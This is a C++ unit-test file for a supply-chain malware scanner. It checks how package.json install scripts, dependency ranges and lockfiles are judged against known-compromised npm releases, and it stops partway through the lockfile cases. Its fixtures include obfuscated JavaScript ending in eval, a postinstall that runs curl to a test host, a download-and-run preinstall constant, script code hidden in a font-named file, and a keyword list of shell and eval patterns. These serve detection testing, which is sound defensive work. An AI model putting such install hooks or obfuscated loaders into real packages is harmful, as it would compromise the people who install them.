// The package manifest rules: package.json, npm lockfiles, go.mod/go.sum, Composer files and the
// rookhollow:allow-signatures (holds a published C2 address)
// environment files of an infected repository.

#include "scan/rules_manifest.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <map>
#include <mutex>
#include <string>
#include <vector>

#include "base/sha256.h"
#include "findings/reasons.h"
#include "helpers/readlog.h"
#include "package_fixture.h"
#include "scan/rules_npm.h"

namespace rookhollow::scan::testing {
namespace {

using findings::Severity;
using ::testing::ElementsAre;
using ::testing::ElementsAreArray;
using ::testing::HasSubstr;
using ::testing::IsEmpty;

// A script that scores as machine-obfuscated and runs code.
std::string ObfuscatedJS() {
  std::string s;
  for (int i = 0; i < 20; ++i) s += fmt::format("var _0x{:04x}=1;\n", 0x1a00 + i);
  return s + "while(!![]){break;}\neval(s);\n";
}

// Adds nothing to PackageTest; it gives these tests their suite name. The tests share root_ as the
// scanned folder and iocs_ as the indicators in force, and those that replace iocs_ do so before
// they call Make() or Context().
class RulesManifestTest : public PackageTest {};

// Covers the four dependency objects together. The expected list shows that they are merged by
// name first and judged afterwards: zq-pkg and @zq/scoped are declared twice and still give one
// finding.
TEST_F(RulesManifestTest, CompromisedDependencies) {
  Repo r = Make();
  // "DevDependencies" is spelled with a capital on purpose: its 9.9.9 must replace the 1.0.0 of
  // zq-clean, so member names are matched without regard to case. The bare number 2 for zq-pkg
  // must be read as the range "2", which admits 2.0.0. "3.1.4 || 4" names a listed version but is
  // a union, so it is a WARNING and not an exact pin.
  const std::string path = Write("package.json", R"({
    "dependencies": {"zq-any": "^0.1.0", "zq-pkg": "^11.0.10", "@zq/scoped": "~3.1.0",
                     "zq-clean": "1.0.0", "left-pad": "1.3.0"},
    "DevDependencies": {"zq-clean": "9.9.9"},
    "peerDependencies": {"@zq/scoped": "3.1.4 || 4"},
    "optionalDependencies": {"zq-pkg": 2}
  })");
  // FilesChecked is handed over as a counter that the rule raises. It stands at 1 at the end
  // because one manifest was looked at, however many findings came out of it.
  const auto got = CheckPackageJSON(r.context(), root_, r.FilesChecked);
  // In name order; the last of the four objects that declares a name decides its text.
  EXPECT_THAT(Summary(got),
              ElementsAre("WARNING Range admits a known-bad release: @zq/scoped@3.1.4 || 4",
                          "CRITICAL Compromised npm package: zq-any@^0.1.0",
                          "CRITICAL Compromised npm package: zq-clean@9.9.9",
                          "WARNING Range admits a known-bad release: zq-pkg@2"));
  // Fatal, because the checks below index got[2] and got[3]; with fewer findings they would read
  // past the end.
  ASSERT_EQ(got.size(), 4u);
  for (const auto& f : got) {
    EXPECT_EQ(f->Category, "compromised_package");
    EXPECT_EQ(f->Path, path);
  }
  // A CRITICAL finding lists the known-bad versions of the package, while a range WARNING names
  // only the releases its range admits. So zq-pkg@2 mentions 2.0.0 below and leaves out 1.0.1,
  // which is listed too.
  EXPECT_EQ(got[2]->Details, "Known-bad versions: 9.9.9");
  EXPECT_EQ(got[2]->Remediation,
            "Remove zq-clean or pin to a clean version; rm -rf node_modules; check lockfile.");
  EXPECT_EQ(
      got[3]->Details,
      "declares zq-pkg@2, a range that admits the known-bad 2.0.0; without a lockfile a fresh "
      "install could resolve to it: add a lockfile or pin a clean version");
  EXPECT_EQ(got[3]->Remediation,
            "Add a lockfile (npm install --package-lock-only) or pin zq-pkg to a clean version "
            "(not 2.0.0).");
  EXPECT_EQ(r.FilesChecked, 1);
}

// A declared range is evaluated as npm would: one that cannot install a listed version is no
// finding, one that can is a WARNING, one that names a listed version exactly is CRITICAL; a
// lockfile that locks the package decides instead.
TEST_F(RulesManifestTest, DeclaredRanges) {
  // One declaration and at most one lockfile per case. The lock field packs two values into one
  // string, the file name up to the first newline and the file's text after it, which the loop
  // takes apart again.
  struct Case {
    std::string name;  // declared name
    std::string spec;
    std::string lock;  // "file\ntext" of a lockfile, or ""
    std::string want;  // severity, or "" for no finding
  };
  // Locks zq-pkg at 1.0.5, which is not a listed version although ^1.0.0 would also admit the
  // listed 1.0.1. It shows a lockfile clearing a declaration that would otherwise be a WARNING.
  const std::string npm_lock_105 =
      "package-lock.json\n"
      R"({"packages": {"node_modules/zq-pkg": {"version": "1.0.5"}}})";
  // Locks the listed 2.0.0. Paired with ^3.0.0, which does not admit 2.0.0, it shows that the
  // locked version counts even where it contradicts the declared range.
  const std::string npm_lock_200 =
      "package-lock.json\n"
      R"({"packages": {"node_modules/zq-pkg": {"version": "2.0.0"}}})";
  const std::string yarn_lock_101 = "yarn.lock\nzq-pkg@^1.0.0:\n  version \"1.0.1\"\n";
  // Locks a different package at 1.0.1, the number that is listed for zq-pkg. The lock must be
  // matched by name as well as by version, so zq-pkg stays undecided here and its range is judged
  // as if there were no lock.
  const std::string other_lock =
      "package-lock.json\n"
      R"({"packages": {"node_modules/left-pad": {"version": "1.0.1"}}})";
  // The listed versions of zq-pkg that matter are 1.0.1 and 2.0.0. ^1.0.0 spans 1.0.0 up to but
  // not including 2.0.0 and so admits 1.0.1; ^1.0.2 starts after 1.0.1 and ends before 2.0.0, so
  // it admits neither. "1.0.2 - 1.9.9" falls in the same gap. For a union one matching side is
  // enough: ^0.1.0 || ^2.0.0 warns through its second half. Sources other than the registry, such
  // as file: or a tarball address, give nothing for zq-pkg.
  const std::vector<Case> cases = {
      {"zq-pkg", "^1.0.0", "", "WARNING"},
      {"zq-pkg", "^1.0.2", "", ""},
      {"zq-pkg", "^11.0.10", "", ""},  // holds "1.0.1" as text, admits no listed version
      {"zq-pkg", "~1.0.0", "", "WARNING"},
      {"zq-pkg", "~1.0.2", "", ""},
      {"zq-pkg", "1.x", "", "WARNING"},
      {"zq-pkg", "3.x", "", ""},
      {"zq-pkg", "*", "", "WARNING"},
      {"zq-pkg", "", "", "WARNING"},
      {"zq-pkg", "1.0.0 - 1.0.5", "", "WARNING"},
      {"zq-pkg", "1.0.2 - 1.9.9", "", ""},
      {"zq-pkg", ">=2.0.0", "", "WARNING"},
      {"zq-pkg", ">2.0.0", "", ""},
      {"zq-pkg", "<1.0.1", "", ""},
      {"zq-pkg", "<=1.0.1", "", "WARNING"},
      {"zq-pkg", "^0.1.0 || ^2.0.0", "", "WARNING"},
      {"zq-pkg", "^0.1.0 || ^3.0.0", "", ""},
      {"zq-pkg", "1.0.1", "", "CRITICAL"},
      {"zq-pkg", "=2.0.0", "", "CRITICAL"},
      {"zq-pkg", "v1.0.1", "", "CRITICAL"},
      {"zq-pkg", "latest", "", "WARNING"},  // a dist-tag may point at any release
      {"zq-pkg", "github:zq/zq-pkg#1.0.1", "", ""},
      {"zq-pkg", "zq/zq-pkg", "", ""},
      {"zq-pkg", "file:../zq-pkg", "", ""},
      {"zq-pkg", "https://x.test/zq-pkg-1.0.1.tgz", "", ""},
      {"zq-pkg", "workspace:*", "", ""},
      {"my-pkg", "npm:zq-pkg@^2.0.0", "", "WARNING"},  // an alias installs zq-pkg
      {"zq-pkg", "npm:left-pad@1.0.1", "", ""},        // and this one does not
      // Pre-releases are admitted only by a range that names the same release with a tag.
      {"zq-pre", "^0.1.2", "", ""},
      {"zq-pre", "^0.1.2-2773.beta.0", "", "WARNING"},
      {"zq-pre", "0.1.2-2773.beta.0", "", "CRITICAL"},
      // Every version listed: any declaration.
      {"zq-any", "file:../zq-any", "", "CRITICAL"},
      {"zq-any", "^9.0.0", npm_lock_105, "CRITICAL"},
      // The lockfile decides.
      {"zq-pkg", "^1.0.0", npm_lock_105, ""},
      {"zq-pkg", "^3.0.0", npm_lock_200, "CRITICAL"},
      {"zq-pkg", "^1.0.0", yarn_lock_101, "CRITICAL"},
      {"zq-pkg", "^1.0.0", other_lock, "WARNING"},
  };
  // The cases share root_, so the order inside the loop matters: clear old lockfiles, write the
  // new lock and manifest, and only then make the Repo that reads them.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name + "@" + c.spec + (c.lock.empty() ? "" : " with " + c.lock));
    // A lockfile left by the previous case would decide this one. The result is dropped because
    // the file is usually not there to remove.
    for (const char* lock : {"package-lock.json", "yarn.lock"}) (void)base::fs::Remove(P(lock));
    if (!c.lock.empty()) {
      // Only the first newline separates name from text; the Yarn text contains more of them, and
      // those belong to the file.
      const size_t nl = c.lock.find('\n');
      Write(c.lock.substr(0, nl), c.lock.substr(nl + 1));
    }
    // Dump writes the pair as an object member, for instance {"dependencies": {"zq-pkg":
    // "^1.0.0"}}, and takes care of quoting, so a spec can hold any characters.
    Write("package.json", base::json::Dump({{"dependencies", {{c.name, c.spec}}}}));
    // A new Repo for each case, so that nothing an earlier one may hold about the same paths can
    // affect the result.
    Repo r = Make();
    const auto got = CheckPackageJSON(r.context(), root_, r.FilesChecked);
    // Cases without a finding stop here and skip the whole-repository scan below, which needs a
    // first finding to compare.
    if (c.want.empty()) {
      EXPECT_THAT(got, IsEmpty());
      continue;
    }
    ASSERT_EQ(got.size(), 1u);
    // The title repeats the declaration as written. For the alias case that is
    // my-pkg@npm:zq-pkg@^2.0.0, with the declared name in front, although the match was made on
    // zq-pkg.
    EXPECT_EQ(Summary(got)[0], c.want +
                                   (c.want == "WARNING" ? " Range admits a known-bad release: "
                                                        : " Compromised npm package: ") +
                                   c.name + "@" + c.spec);
    // The scan reads the lockfiles once for both package rules and judges alike.
    const auto scanned = r.ScanRepo(root_, false);
    // The scan can return more than the manifest finding: with 2.0.0 locked, the lockfile is
    // reported as well. Manifest findings come first, so only element 0 is compared, and the list
    // must not be empty before it is indexed.
    ASSERT_FALSE(scanned.empty());
    EXPECT_EQ(Summary(scanned)[0], Summary(got)[0]);
  }
}

// The real forms with the built-in indicators: popular packages listed for single releases
// (debug, chalk, strip-ansi, ansi-styles, wrap-ansi, axios) declared with ordinary ranges are a
// WARNING that says what is so; an exact listed pin stays CRITICAL, a lockfile decides, and a
// range that cannot admit a listed release gives nothing.
TEST_F(RulesManifestTest, RangesOfPopularPackagesWithBuiltinIndicators) {
  // Swaps the fixture's indicators for the bundled ones. Parse can fail, so the result is checked
  // before it is dereferenced, and the swap is done before the loop makes its first Repo.
  auto builtin = iocs::Parse(iocs::Bundled(), "bundled");
  ASSERT_TRUE(builtin.has_value());
  iocs_ = *builtin;
  // The ending used when one listed release is admitted. The case that admits two reads "one of
  // them" and the case with an unrelated lockfile says "no lockfile here locks it", so those two
  // spell out their whole text.
  const std::string tail =
      "; without a lockfile a fresh install could resolve to it: add a lockfile or pin a clean "
      "version";
  // details is compared only where a case gives one; the other cases check the title alone. A case
  // that leaves it out therefore says nothing about the wording.
  struct Case {
    std::string name, spec;
    std::string lock;  // package-lock.json text, or ""
    std::string want;  // "SEVERITY title", "" for none
    std::string details = "";
  };
  // Splices name and version into raw strings. locked("debug", "4.4.1") gives {"lockfileVersion":
  // 3, "packages": {"node_modules/debug": {"version": "4.4.1"}}}. Nothing is escaped, so both
  // arguments must be plain text without quotes.
  const auto locked = [](const std::string& name, const std::string& version) {
    return R"({"lockfileVersion": 3, "packages": {"node_modules/)" + name + R"(": {"version": ")" +
           version + R"("}}})";
  };
  // Versions compare number by number, not as text: ^1.6.0 admits axios 1.14.1 because 14 is
  // greater than 6, while ~1.7.9 ends before 1.8.0 and does not. ^1.6.0 leaves out 0.30.4, but
  // >=0.30.0 takes in both, and they are named in the order 1.14.1, 0.30.4. For debug, ^4.4.0
  // admits the listed 4.4.2 and ^4.4.3 starts just after it.
  const std::vector<Case> cases = {
      {"debug", "^4.3.4", "", "WARNING Range admits a known-bad release: debug@^4.3.4",
       "declares debug@^4.3.4, a range that admits the known-bad 4.4.2" + tail},
      {"debug", "^4.4.0", "", "WARNING Range admits a known-bad release: debug@^4.4.0"},
      {"strip-ansi", "^7.0.1", "", "WARNING Range admits a known-bad release: strip-ansi@^7.0.1",
       "declares strip-ansi@^7.0.1, a range that admits the known-bad 7.1.1" + tail},
      {"chalk", "^5.3.0", "", "WARNING Range admits a known-bad release: chalk@^5.3.0"},
      {"ansi-styles", "^6.1.0", "", "WARNING Range admits a known-bad release: ansi-styles@^6.1.0"},
      {"wrap-ansi", "^9.0.0", "", "WARNING Range admits a known-bad release: wrap-ansi@^9.0.0"},
      {"axios", "^1.6.0", "", "WARNING Range admits a known-bad release: axios@^1.6.0",
       "declares axios@^1.6.0, a range that admits the known-bad 1.14.1" + tail},
      {"axios", ">=0.30.0", "", "WARNING Range admits a known-bad release: axios@>=0.30.0",
       "declares axios@>=0.30.0, a range that admits the known-bad 1.14.1, 0.30.4; without a "
       "lockfile a fresh install could resolve to one of them: add a lockfile or pin a clean "
       "version"},
      {"debug", "latest", "", "WARNING Range admits a known-bad release: debug@latest",
       "declares debug@latest, a tag that can point at the known-bad 4.4.2" + tail},
      {"debug", "^4.3.4", locked("left-pad", "1.3.0"),
       "WARNING Range admits a known-bad release: debug@^4.3.4",
       "declares debug@^4.3.4, a range that admits the known-bad 4.4.2; no lockfile here locks "
       "it, so a fresh install could resolve to it: add a lockfile or pin a clean version"},
      // Unchanged: an exact listed pin, a package listed for every version, the lockfile.
      {"debug", "4.4.2", "", "CRITICAL Compromised npm package: debug@4.4.2",
       "Known-bad versions: 4.4.2"},
      {"tailwind-mainanimation", "^2.3.3", "",
       "CRITICAL Compromised npm package: tailwind-mainanimation@^2.3.3"},
      {"debug", "^4.3.4", locked("debug", "4.4.2"),
       "CRITICAL Compromised npm package: debug@^4.3.4"},
      {"debug", "^4.3.4", locked("debug", "4.4.1"), ""},
      // Ranges that cannot admit a listed release.
      {"debug", "2.6.9", "", ""},
      {"debug", "^4.4.3", "", ""},
      {"chalk", "^4.1.2", "", ""},
      {"axios", "~1.7.9", "", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name + "@" + c.spec + (c.lock.empty() ? "" : " locked"));
    (void)base::fs::Remove(P("package-lock.json"));
    if (!c.lock.empty()) Write("package-lock.json", c.lock);
    Write("package.json", base::json::Dump({{"dependencies", {{c.name, c.spec}}}}));
    Repo r = Make();
    const auto got = CheckPackageJSON(r.context(), root_, r.FilesChecked);
    if (c.want.empty()) {
      EXPECT_THAT(got, IsEmpty());
      continue;
    }
    // A fatal check leaves the whole test, not just this case, so the cases after the first wrong
    // count are not run. SCOPED_TRACE names the case that stopped it.
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(Summary(got)[0], c.want);
    if (!c.details.empty()) EXPECT_EQ(got[0]->Details, c.details);
    // The explanation is tied to the severity: a range that merely admits a bad release must be
    // worded as context, without calling the project malicious. CRITICAL cases are not held to
    // this text.
    if (got[0]->Severity == Severity::kWarning) {
      EXPECT_EQ(findings::Why(*got[0]),
                "A declared dependency range admits a release known to be poisoned; only a fresh "
                "install without a lockfile could pick it. Context worth checking; not malicious "
                "on its own.");
    }
  }
}

// Separates two outcomes that both give no findings: a manifest that is absent, which is not
// counted as checked, and one that is present but cannot be decoded, which is.
TEST_F(RulesManifestTest, PackageJSONThatDoesNotDecode) {
  Repo r = Make();
  EXPECT_THAT(CheckPackageJSON(r.context(), root_, r.FilesChecked), IsEmpty());
  EXPECT_EQ(r.FilesChecked, 0);
  // The command alone is enough for a finding. zq_worm.js is not written to disk in this test, so
  // a case that expects 1 proves that the scripts member was decoded and judged by its text.
  const std::string scripts = R"("scripts": {"postinstall": "node zq_worm.js"})";
  struct Case {
    std::string name;
    std::string text;
    size_t found;
  };
  // Decoding is all or nothing. One member of the wrong type drops the whole manifest, even a
  // valid zq-any declaration or a valid scripts object beside it. Null counts as an empty object
  // and does not spoil the rest, and a byte that is not valid UTF-8 inside a string does not stop
  // the reading either. Of two "scripts" members the second replaces the first, so the postinstall
  // command is gone.
  const std::vector<Case> cases = {
      {"not JSON", R"({"dependencies": {"zq-any": "1"},)", 0},
      {"an array", R"([{"dependencies": {"zq-any": "1"}}])", 0},
      {"a wrong-typed member", R"({"dependencies": {"zq-any": "1"}, "scripts": ["x"]})", 0},
      {"a wrong-typed dependency object",
       R"({"dependencies": {"zq-any": "1"}, "peerDependencies": "zq", )" + scripts + "}", 0},
      {"null members are empty", R"({"dependencies": null, )" + scripts + "}", 1},
      {"Latin-1 bytes", "{\"description\": \"caf\xe9\", " + scripts + "}", 1},
      {"last duplicate wins", R"({"scripts": {"postinstall": "node zq_worm.js"}, "scripts": {}})",
       0},
  };
  // One Repo serves every case while the same path is rewritten, so each call has to read the new
  // text and the counter adds up over the loop.
  for (const auto& c : cases) {
    Write("package.json", c.text);
    EXPECT_EQ(CheckPackageJSON(r.context(), root_, r.FilesChecked).size(), c.found) << c.name;
  }
  // The counter started at 0 after the call without a file, so it must now equal the number of
  // cases: the undecodable manifests count as checked too.
  EXPECT_EQ(r.FilesChecked, static_cast<int64_t>(cases.size()));
}

// npm reads a manifest with a byte-order mark and any nesting: so does the rule, to the
// reader's depth cap, and a deep member beside the payload hides nothing; past the cap the
// manifest is not read, and says so.
TEST_F(RulesManifestTest, PackageJSONAsNpmReadsIt) {
  // Two findings that are independent of each other, one from dependencies and one from scripts.
  // Both must survive whatever nesting the cases put in front of them.
  const std::string payload =
      R"("dependencies": {"zq-pkg": "1.0.1"}, "scripts": {"preinstall": ")" + std::string(kCurlSh) +
      R"("})";
  // Opens and closes the given number of arrays: deep(3) is [[[]]].
  auto deep = [](int levels) { return std::string(levels, '[') + std::string(levels, ']'); };
  // The cap counts every enclosing level, the manifest's own object included. The cases are built
  // around that, so the arithmetic below depends on where the nested value sits.
  const int cap = base::json::kProjectDepth;
  const std::vector<std::string> found = {"CRITICAL Compromised npm package: zq-pkg@1.0.1",
                                          "CRITICAL preinstall script downloads and runs code"};
  // The message spells out 10000 while the cases use kProjectDepth, so a change of that constant
  // needs a change of this text as well.
  const std::vector<std::string> unread = {
      "WARNING File not scanned (nested over 10000 levels deep): package.json"};
  struct Case {
    std::string name, text;
    std::vector<std::string> summary;
  };
  // A dependency value that is not a string is shown as <nested>. The finding goes in front
  // because zq-any sorts before zq-pkg.
  std::vector<std::string> nested_dep = found;
  nested_dep.insert(nested_dep.begin(), "CRITICAL Compromised npm package: zq-any@<nested>");
  // The member x sits one level down, so deep(cap - 1) reaches the cap exactly and deep(cap)
  // passes it by one. A value in devDependencies sits two levels down, hence cap - 2. In the last
  // case (5 << 19) - 4096 is 2617344 levels, and at two brackets each that is 5234688 bytes, which
  // leaves 8192 bytes below 5 MiB for the payload.
  const std::vector<Case> cases = {
      {"byte-order mark", "\xEF\xBB\xBF{" + payload + "}", found},
      {"a member at the depth cap", R"({"x": )" + deep(cap - 1) + ", " + payload + "}", found},
      {"a dependency value at the depth cap",
       R"({"devDependencies": {"zq-any": )" + deep(cap - 2) + "}, " + payload + "}", nested_dep},
      {"a member just past the depth cap", R"({"x": )" + deep(cap) + ", " + payload + "}", unread},
      {"5 MiB of nesting before the payload",
       R"({"x": )" + deep((5 << 19) - 4096) + ", " + payload + "}", unread},
  };
  Repo r = Make();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Write("package.json", c.text);
    const auto started = std::chrono::steady_clock::now();
    const auto got = CheckPackageJSON(r.context(), root_, r.FilesChecked);
    // A generous bound that ordinary reading stays far below. It is there to catch work that grows
    // much faster than the input, which the case with millions of brackets would bring out.
    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(10));
    EXPECT_EQ(Summary(got), c.summary);
    // The category and NotRead must agree in both directions: an unread manifest is recognised by
    // NotRead, and an ordinary finding must not be taken for one.
    for (const auto& f : got) {
      EXPECT_EQ(f->Category == "unscanned_file", NotRead(*f));
    }
  }
}

// Puts several commands in one manifest to show which checks exclude each other within a script
// and which report side by side.
TEST_F(RulesManifestTest, InstallScripts) {
  Repo r = Make();
  // Two real files for the commands to point at. setup.js should be reported when a script runs
  // it; plain.js is run by "prepare" and must give nothing, so running a local file is not a
  // finding in itself.
  Write("lib/setup.js", ObfuscatedJS());
  Write("lib/plain.js", "console.log(1)\n");
  const std::string path = Write("package.json", fmt::format(R"({{"scripts": {{
    "preinstall": "node lib/setup.js && {}",
    "install": "",
    "postinstall": "node ./lib/setup.js; curl -s https://example.test/ping",
    "prepare": "node lib/plain.js",
    "prepublish": "echo ok",
    "prepack": "{}"
  }}}})",
                                                             kCurlSh, kCurlSh));
  const auto got = CheckPackageJSON(r.context(), root_, r.FilesChecked);
  // Download-and-run wins over everything else for preinstall; "prepack" is not examined.
  EXPECT_THAT(Summary(got), ElementsAre("CRITICAL preinstall script downloads and runs code",
                                        "HIGH Obfuscated postinstall script: setup.js",
                                        "HIGH Suspicious postinstall script"));
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[0]->Category, "install_script");
  EXPECT_EQ(got[0]->Path, path);
  EXPECT_EQ(got[0]->Details, "preinstall: node lib/setup.js && " + std::string(kCurlSh));
  // Matched holds just the part of the command that triggered the rule, while Details above gives
  // the whole script with its name.
  EXPECT_EQ(got[0]->Meta.Matched, kCurlSh);
  EXPECT_THAT(got[0]->Meta.Evidence,
              ElementsAre("download-and-run: \"" + std::string(kCurlSh) + "\""));
  EXPECT_EQ(got[0]->Remediation, "Do not run npm install here until scripts.preinstall in " + path +
                                     " is reviewed; use --ignore-scripts.");
  EXPECT_EQ(got[1]->Category, "obfuscated_code");
  // The finding points at the script file that holds the code, not at the manifest that starts it.
  EXPECT_EQ(got[1]->Path, P("lib/setup.js"));
  // Only the fixed beginning is compared; what follows "Looks " describes the script's text, and
  // this test does not depend on that wording.
  EXPECT_TRUE(got[1]->Details.starts_with("scripts.postinstall runs it on npm install. Looks "))
      << got[1]->Details;
  EXPECT_EQ(got[2]->Category, "lifecycle_script");
  EXPECT_EQ(got[2]->Path, path);
  EXPECT_EQ(got[2]->Details, "postinstall: node ./lib/setup.js; curl -s https://example.test/ping");
  EXPECT_EQ(got[2]->Remediation, "Review scripts.postinstall in " + path +
                                     "; install with --ignore-scripts until verified.");
}

// Tests the broad expression on its own, with one install script per case and short commands that
// contain little else.
TEST_F(RulesManifestTest, SuspiciousScriptExpression) {
  Repo r = Make();
  struct Case {
    std::string script;
    bool found;
  };
  // The matches show that letter case and repeated spaces do not matter. The misses mark the
  // edges: xvercelxapp fails because the dots in the domain are literal, bash -lc fails because
  // the flag must be -c itself, and node-gyp must not be taken for node with a -e flag.
  const std::vector<Case> cases = {
      {"NODE   -e 1", true},     {"wget -q x", true},      {"cp a.WOFF b", true},
      {"cat x.woff2", true},     {"cat words.dict", true}, {"bash  -c ls", true},
      {"PowerShell -nop", true}, {"start.bat", true},      {"atob(x)", true},
      {"eval(x)", true},         {"x.vercel.app", true},   {"node index.js", false},
      {"xvercelxapp", false},    {"bash -lc ls", false},   {"node-gyp rebuild", false},
      {"husky install", false},
  };
  for (const auto& c : cases) {
    base::json::Json j = {{"scripts", {{"install", c.script}}}};
    Write("package.json", base::json::Dump(j));
    const auto got = CheckPackageJSON(r.context(), root_, r.FilesChecked);
    // Compares the complete list of categories, so a second finding for the same script would fail
    // the case as much as a missing one.
    EXPECT_EQ(Categories(got),
              c.found ? std::vector<std::string>{"lifecycle_script"} : std::vector<std::string>{})
        << c.script;
  }
}

// Every current lockfile form of npm, Yarn, pnpm and bun, each with the pin read from where the
// package manager writes it.
// Inline code that only requires a script of the package by a "./" path, as core-js's
// postinstall does, is not suspicious; the file it starts is checked either way.
TEST_F(RulesManifestTest, RequireExemption) {
  // The scripts name these files without their extension in most cases, so ./postinstall has to
  // resolve to postinstall.js. The second file is harmless under a similar name, and the third is
  // a font by name that holds script text.
  Write("postinstall.js", ObfuscatedJS());
  Write("_postinstall.js", "module.exports = 1;\n");
  Write("assets/fa-solid-400.woff2", "global['_V']='8-st1';require('child_process');\n");
  struct Case {
    std::string script;
    std::vector<std::string> want;  // "SEVERITY title" of the findings
  };
  // The two titles stand for two separate checks: the first judges the command, the second the
  // file it starts. An exempt command loses the first and can still earn the second.
  const std::string suspicious = "HIGH Suspicious postinstall script";
  const std::string obfuscated = "HIGH Obfuscated postinstall script: postinstall.js";
  // The exemption covers the whole command, not a part of it. A tail of exit or true after the
  // quoted code is accepted, but "|| exit 0; curl x" brings the suspicious finding back. The path
  // must stay inside the package: './a/../../x' begins with ./ and still climbs out. A .json file,
  // a module name such as 'fs', a second statement, or a try without its catch also ends the
  // exemption. The raw strings use the x delimiter because the scripts themselves contain a
  // parenthesis followed by a quote.
  const std::vector<Case> cases = {
      {R"x(node -e "try{require('./postinstall')}catch(e){}")x", {obfuscated}},
      {R"x(node -e "try { require('./postinstall.js'); } catch (e) {}")x", {obfuscated}},
      // es5-ext and its kin, published in millions of trees, and their spacing and ";" variants.
      {R"x(node -e "try{require('./postinstall')}catch(e){}" || exit 0)x", {obfuscated}},
      {R"x(node -e "try{require('./postinstall')}catch(e){}"||exit 0)x", {obfuscated}},
      {R"x(  node  -e  "try { require('./postinstall'); } catch (e) { }"  ||  exit  0 )x",
       {obfuscated}},
      {R"x(node -e "try{require('./postinstall');}catch(e){};" ; exit 0)x", {obfuscated}},
      {R"x(node -e "require('./postinstall');" || true)x", {obfuscated}},
      {R"x(node -e 'try{require("./postinstall")}catch(e){}' || exit)x", {obfuscated}},
      {R"x(node -e "try{require('./postinstall')}catch(e){}" || exit 0; curl x)x",
       {obfuscated, suspicious}},
      {R"x(node -e "try{require('./postinstall')}catch(e){}" || node -e "x")x",
       {obfuscated, suspicious}},
      {R"x(node -e "try{require('../postinstall')}catch(e){}" || exit 0)x", {suspicious}},
      {R"x(node -e "require('./lib/post')")x", {}},
      {R"x(node -e "try{require('./_postinstall')}catch(e){}" || exit 0)x", {}},
      {R"x(node -e 'require("./lib/post.js")')x", {}},
      {R"x(node -e "require('./assets/fa-solid-400.woff2')")x",
       {"CRITICAL Font file contains code: fa-solid-400.woff2", suspicious}},
      {R"x(node -e "require('../../../../tmp/evil')")x", {suspicious}},
      {R"x(node -e "require('../lib/setup.js')")x", {suspicious}},
      {R"x(node -e "require('./a/../../x')")x", {suspicious}},
      {R"x(node -e "require('./x.json')")x", {suspicious}},
      {R"x(node -e "require('./x');fetch(1)")x", {suspicious}},
      {R"x(node -e "require('fs')")x", {suspicious}},
      {R"x(node -e "try{require('./x')}" )x", {suspicious}},
      {R"x(node -e "try{require('./x')}catch(e){}" && cat x.woff2)x", {suspicious}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.script);
    base::json::Json j = {{"scripts", {{"postinstall", c.script}}}};
    // The scripts are full of single and double quotes; Dump escapes them, where pasting them into
    // a JSON literal would break it.
    Write("package.json", base::json::Dump(j));
    Repo r = Make();
    EXPECT_THAT(Summary(CheckPackageJSON(r.context(), root_, r.FilesChecked)),
                ElementsAreArray(c.want));
  }
}

// One lockfile per case, checked without a package.json, so a finding can only come from the
// lockfile's own text.
TEST_F(RulesManifestTest, LockfilePinForms) {
  Repo r = Make();
  struct Case {
    std::string name;
    std::string lock;
    std::string text;
    std::string pinned;  // name@version of the finding, "" for none
  };
  // The clean cases guard against near matches: 1.0.10 begins with 1.0.1, zq-pkg-extra begins with
  // zq-pkg, and a tarball under @other has the right file name in the wrong scope. A declared
  // range or specifier is not a pin either. In the Yarn 1 case the deeper "version" line is a
  // dependency of that name, not the entry's own version. Text that is not valid JSON can still
  // yield a pin through its registry tarball address. pnpm 9 names the release under both packages
  // and snapshots, and one finding is expected.
  const std::vector<Case> cases = {
      // npm v2/v3: "packages" keyed by install path, the version alone is enough.
      {"npm v3 version only", "package-lock.json",
       R"({"lockfileVersion": 3, "packages": {"": {"dependencies": {"zq-pkg": "^1.0.0"}},
           "node_modules/zq-pkg": {"version": "1.0.1"}}})",
       "zq-pkg@1.0.1"},
      {"npm v2 nested and scoped", "package-lock.json",
       R"({"lockfileVersion": 2, "packages": {"node_modules/a/node_modules/@zq/scoped":
           {"version": "3.1.4", "dev": true}}})",
       "@zq/scoped@3.1.4"},
      {"npm v3 alias", "package-lock.json",
       R"({"packages": {"node_modules/my-pkg": {"name": "zq-pkg", "version": "2.0.0"}}})",
       "zq-pkg@2.0.0"},
      {"npm v1 nested dependencies", "package-lock.json",
       R"({"lockfileVersion": 1, "dependencies": {"a": {"version": "1.0.0",
           "requires": {"zq-pkg": "2.0.0"}, "dependencies": {"zq-pkg": {"version": "2.0.0"}}}}})",
       "zq-pkg@2.0.0"},
      {"npm v1 alias", "package-lock.json",
       R"({"dependencies": {"my-pkg": {"version": "npm:zq-pkg@1.0.1"}}})", "zq-pkg@1.0.1"},
      {"npm: a declared range is no pin", "package-lock.json",
       R"({"packages": {"": {"dependencies": {"zq-pkg": "1.0.1"}},
           "node_modules/zq-pkg": {"version": "1.0.10"}}})",
       ""},
      {"npm: a longer name", "package-lock.json",
       R"({"packages": {"node_modules/zq-pkg-extra": {"version": "1.0.1"}}})", ""},
      {"npm: not JSON, a registry tarball", "package-lock.json",
       R"(<<< "resolved": "https://registry.npmjs.org/@zq/scoped/-/scoped-3.1.4.tgz")",
       "@zq/scoped@3.1.4"},
      {"a tarball of another scope", "package-lock.json",
       R"({"x": "https://registry.npmjs.org/@other/zq-pkg/-/zq-pkg-1.0.1.tgz"})", ""},
      // Yarn 1.
      {"yarn 1", "yarn.lock",
       "# yarn lockfile v1\n\n\"zq-pkg@^1.0.0\", zq-pkg@~1.0.1:\n  version \"1.0.1\"\n",
       "zq-pkg@1.0.1"},
      {"yarn 1: a dependency line is no pin", "yarn.lock",
       "zq-pkg@^1.0.1:\n  version \"1.0.5\"\n  dependencies:\n    version \"2.0.0\"\n", ""},
      {"yarn 1 alias", "yarn.lock", "my-pkg@npm:zq-pkg@^2.0.0:\n  version \"2.0.0\"\n",
       "zq-pkg@2.0.0"},
      // Yarn 2+.
      {"yarn 2+", "yarn.lock",
       "__metadata:\n  version: 6\n\n\"zq-pkg@npm:^2.0.0\":\n  version: 2.0.0\n"
       "  resolution: \"zq-pkg@npm:2.0.0\"\n",
